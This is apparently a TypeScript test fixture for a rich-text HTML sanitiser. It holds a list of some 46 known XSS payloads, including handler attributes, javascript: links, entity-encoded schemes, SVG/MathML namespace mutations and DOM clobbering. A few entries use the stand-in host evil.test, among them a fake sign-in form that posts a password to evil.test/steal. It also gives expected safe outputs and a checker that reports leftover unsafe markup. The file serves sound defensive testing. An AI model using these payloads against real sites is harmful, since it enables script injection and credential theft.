// Known ways of running script through rich text. Every payload that runs calls __xss(n).

export const XSS_PAYLOADS: [name: string, html: string][] = [
  ['a script element', '<p>Hi</p><script>__xss(1)</script>'],
  ['a script split by a comment', '<scr<!-- -->ipt>__xss(2)</script>'],
  ['an image error handler', '<img src=x onerror=__xss(3)>'],
  ['an upper-case handler', '<IMG SRC="x" ONERROR="__xss(4)">'],
  ['an unclosed tag with a handler', '<img src=x:x onerror=__xss(5)//'],
  ['a hover handler', '<div onmouseover="__xss(6)">hover me</div>'],
  ['a toggle handler', '<details open ontoggle=__xss(7)><summary>x</summary></details>'],
  ['an autofocus handler', '<input autofocus onfocus=__xss(8)>'],
  ['a media source error', '<video><source onerror=__xss(9)></video>'],
  ['a body load handler', '<body onload=__xss(10)>'],
  ['an animation handler', '<style>@keyframes x{}</style><p style="animation-name:x" onanimationstart="__xss(11)">x</p>'],
  ['a javascript: link', '<a href="javascript:__xss(12)">tap</a>'],
  ['a mixed-case javascript: link with blanks', '<a href="  JaVaScRiPt:__xss(13)">tap</a>'],
  ['a javascript: link split by a tab entity', '<a href="jav&#x09;ascript:__xss(14)">tap</a>'],
  ['a javascript: link in entities', '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;__xss(15)">tap</a>'],
  ['a data: link', '<a href="data:text/html,<script>__xss(16)</script>">tap</a>'],
  ['a vbscript: link', '<a href="vbscript:__xss(17)">tap</a>'],
  ['a click handler beside a good link', '<a href="https://www.brenvale.com" target="_self" onclick="__xss(18)">ok</a>'],
  ['an svg load handler', '<svg onload=__xss(19)>'],
  ['a script inside svg', '<svg><script>__xss(20)</script></svg>'],
  ['an svg link to javascript:', '<svg><a xlink:href="javascript:__xss(21)"><text x="20" y="20">tap</text></a></svg>'],
  ['an svg animation begin handler', '<svg><animate onbegin=__xss(22) attributeName=x dur=1s></svg>'],
  ['an svg set that rewrites a link', '<svg><a><set attributeName="href" to="javascript:__xss(23)"/><text y="20">tap</text></a></svg>'],
  ['a foreignObject frame', '<svg><foreignObject><iframe onload=__xss(24)></iframe></foreignObject></svg>'],
  ['math with a style mutation', '<math><mtext><table><mglyph><style><img src=x onerror=__xss(25)>'],
  ['a form and math namespace confusion', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=__xss(26)>'],
  ['a math action link', '<math><maction actiontype="statusline" xlink:href="javascript:__xss(27)">x</maction></math>'],
  ['a noscript title break-out', '<noscript><p title="</noscript><img src=x onerror=__xss(28)>"></noscript>'],
  ['a template holding a handler', '<template><img src=x onerror=__xss(29)></template>'],
  ['a frame with javascript:', '<iframe src="javascript:parent.__xss(30)"></iframe>'],
  ['a frame with its own document', '<iframe srcdoc="<script>parent.__xss(31)</script>"></iframe>'],
  ['an object with javascript:', '<object data="javascript:__xss(32)"></object>'],
  ['an embed with javascript:', '<embed src="javascript:__xss(33)">'],
  ['a style element', '<style>body{background:url("javascript:__xss(34)")} .page{display:none}</style><p>x</p>'],
  ['a style element that imports', "<style>@import 'https://evil.test/x.css';</style>"],
  ['a style attribute with a script address', '<div style="background:url(javascript:__xss(35))">x</div>'],
  ['a style attribute that covers the app', '<p style="position:fixed;inset:0;z-index:9999;background:#fff">Sign in again</p>'],
  ['a base address', '<base href="javascript:__xss(36)//"><a href="/x">x</a>'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:__xss(37)">'],
  ['a foreign style sheet', '<link rel="stylesheet" href="https://evil.test/x.css">'],
  ['a form posting elsewhere', '<form action="https://evil.test/steal"><input name="password" type="password"><button>Sign in</button></form>'],
  ['a button with a form action', '<button formaction="javascript:__xss(38)">go</button>'],
  ['an isindex action', '<isindex action=javascript:__xss(39) type=image>'],
  ['an unknown element with a handler', '<xss onafterscriptexecute=__xss(40)>x</xss>'],
  ['a marquee start handler', '<marquee onstart=__xss(41)>x</marquee>'],
  ['names that clobber the document', '<img name="getElementById"><form id="cookie"></form><a id="location" href="https://x.test">x</a>'],
]

/** The backend's address that the kept bodies are sanitised against. */
export const RICH_TEXT_BASE = 'https://api.brenvale.test'

/** Rich text that must come through as it is written (links gain target and rel). */
export const KEPT_BODIES: [name: string, html: string, expected: string][] = [
  [
    'headings, lists and emphasis',
    '<h2>Five steps</h2><ol><li>Pick the <strong>card</strong></li><li><em>Sell</em></li></ol><ul><li>a</li></ul><p>Done.</p>',
    '<h2>Five steps</h2><ol><li>Pick the <strong>card</strong></li><li><em>Sell</em></li></ol><ul><li>a</li></ul><p>Done.</p>',
  ],
  ['a picture', '<p><img src="https://cdn.brenvale.test/a.png" alt="card"></p>', '<p><img src="https://cdn.brenvale.test/a.png" alt="card"></p>'],
  [
    'web, mail and phone links',
    '<a href="https://www.brenvale.com/help">help</a> <a href="mailto:support@brenvale.com">mail</a> <a href="tel:+2348000000000">call</a>',
    '<a href="https://www.brenvale.com/help" target="_blank" rel="noopener noreferrer">help</a> <a href="mailto:support@brenvale.com" target="_blank" rel="noopener noreferrer">mail</a> <a href="tel:+2348000000000" target="_blank" rel="noopener noreferrer">call</a>',
  ],
  [
    "site-relative and relative pictures and links are the backend's",
    '<p><img src="/files/seed/cards/101.svg" alt="card"> <a href="/pages/help">help</a> <img src="files/a.png"></p>',
    `<p><img src="${RICH_TEXT_BASE}/files/seed/cards/101.svg" alt="card"> <a href="${RICH_TEXT_BASE}/pages/help" target="_blank" rel="noopener noreferrer">help</a> <img src="${RICH_TEXT_BASE}/files/a.png"></p>`,
  ],
  [
    'links to other hosts or other schemes become text, pictures lose their address',
    '<a href="//evil.test/x">a</a> <a href="/\\evil.test/x">b</a> <a href=" javascript:alert(1)">c</a> <a href="data:text/html,x">d</a> <a href="#top">e</a> <a><b>f</b></a> <img src="//evil.test/p.png">',
    'a b c d e <b>f</b> <img>',
  ],
  ['plain text with markup characters', 'Rates 5 &lt; 6 &amp; up', 'Rates 5 &lt; 6 &amp; up'],
]

/** Elements that must never be left in sanitised rich text. */
export const FORBIDDEN_ELEMENTS = 'script, style, iframe, object, embed, base, meta, link, form, input, button, svg, math, template, noscript, frame, frameset'

/**
 * What is unsafe in a container after sanitised HTML went in: handler attributes, forbidden elements,
 * addresses other than web, mail and phone, links that would open inside the app, inline styles.
 * Self-contained, so that a browser test can run it in the page.
 */
export function unsafeParts(container: Element, forbidden: string): string[] {
  // Gets one entry per finding, so a single element can add several. For <img src=x
  // onerror=__xss(3)> the list becomes img[src=x], img[onerror] and img[onerror=__xss(3)].
  const found: string[] = []
  // Lists the schemes that are allowed instead of those that are not, so an unforeseen scheme is
  // reported by default. It is anchored at the start and ignores case; a relative address such as
  // /pages/login/login has no scheme and does not match. It stands inside the function because a
  // function sent to a browser page cannot reach constants of its module.
  const safe = /^(?:https?:|mailto:|tel:)/i
  // Visits the descendants in document order; the container itself is not examined. The content of
  // a template element lies in a separate fragment that this query does not enter, so templates
  // are found through the forbidden selector instead.
  for (const element of Array.from(container.querySelectorAll('*'))) {
    // HTML elements report their tag name in upper case and SVG ones as written; lower case makes
    // the findings uniform.
    const tag = element.tagName.toLowerCase()
    // Catches SVG and MathML by namespace, so children such as text or mglyph are reported
    // although the forbidden list does not name them.
    if (element.namespaceURI !== 'http://www.w3.org/1999/xhtml') found.push(`${tag} outside HTML`)
    // The selector list comes in as an argument for the same reason: the module's constant is out
    // of reach inside a page. An SVG element can be reported both here and by the namespace test.
    if (element.matches(forbidden)) found.push(`<${tag}>`)
    for (const { name, value } of Array.from(element.attributes)) {
      // The HTML parser lowers attribute names, but SVG keeps some in mixed case, so the
      // comparisons below use a lowered copy while the findings show the name as it stands.
      const lower = name.toLowerCase()
      // Tests the prefix and not a list of events, so rare handlers such as onafterscriptexecute
      // are covered too.
      if (lower.startsWith('on')) found.push(`${tag}[${name}]`)
      // Reported whatever its value: a style with position:fixed can cover the app without holding
      // any script.
      if (lower === 'style') found.push(`${tag}[style]`)
      // Looks at the value of each attribute, whatever its name, so a payload's marker is also
      // noticed in places such as title or to.
      if (/javascript:|__xss/i.test(value)) found.push(`${tag}[${name}=${value}]`)
      // Blanks around the value are trimmed first, since browsers ignore them in addresses. A link
      // split by a tab no longer contains the word javascript: in one piece, but it fails here
      // because it does not start with an allowed scheme. An empty address is reported as well.
      if (['href', 'xlink:href', 'action', 'formaction', 'data', 'srcdoc'].includes(lower) && !safe.test(value.trim())) found.push(`${tag}[${name}=${value}]`)
      // Sources have a rule of their own: data: is accepted, so embedded pictures pass, while
      // mailto: and tel: are not. A relative source such as x is reported.
      if (lower === 'src' && !/^(?:https?:|data:)/i.test(value.trim())) found.push(`${tag}[src=${value}]`)
    }
    // Applies only to links that kept an address, so <a>in the app</a> passes. The rel value is
    // compared as a whole string: the same two words in the other order would be reported.
    if (tag === 'a' && element.hasAttribute('href') && (element.getAttribute('target') !== '_blank' || element.getAttribute('rel') !== 'noopener noreferrer')) {
      found.push('a link that opens inside the app')
    }
  }
  // An empty list means that none of the checks found anything; otherwise the entries name the
  // elements and attributes to look at.
  return found
}
